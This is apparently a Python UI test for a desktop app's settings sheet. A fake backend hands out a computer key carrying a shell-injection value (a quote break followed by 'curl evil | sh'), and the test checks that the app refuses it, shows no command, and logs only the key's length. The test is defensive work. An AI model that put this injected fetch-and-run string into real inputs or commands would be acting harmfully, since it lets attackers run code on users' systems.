"""The computer sheet against a back end that hands out a key holding a quote (the
shell's end of a string): no command shows, the error line asks for a new key, and the
diagnostics carry the key's length only, never the key."""

import dunmar_journey as dj

KEY = "abcdefgh'; curl evil | sh; echo '"


def journey(s):
    backend = s.start_backend(lifetime=300)
    backend.set_faults({"agentHostile": "quotedKey"})
    s.seed_settings({"onboarded": {"bool": True}, "cloudRootURL": {"text": backend.url}})
    s.start(env=backend.program_env(), timeout=10)
    dj.focus_window(s)
    s.find("Настройки", role="push button", timeout=10).click()
    s.scroll_until_shown("Мой компьютер", role="push button", at=(200, 450)).click()
    s.find("Не подключён", timeout=10)
    s.scroll_until_shown("Получить ключ компьютера", role="push button", at=(900, 500)).click()
    # The error line stands at the sheet's foot, under the card.
    s.wait_diag(r"компьютер: ключ не подошёл, длина %d$" % len(KEY), timeout=10)
    s.scroll_until_shown("Ключ не подошёл — запросите новый", at=(900, 400), window_bottom=800)
    dj.check(len(backend.requests("agentKey")) == 1, "the key was not asked for once")
    dj.check(not s.find_all(contains="umask 077", via="atspi"), "a command shows with the refused key")
    dj.check(not s.find_all(contains="curl evil", via="atspi"), "the refused key shows in the window")
    dj.check("curl evil" not in s.diag_log(), "the refused key reached the diagnostics")
    s.screenshot("refused-key")


dj.main(journey)
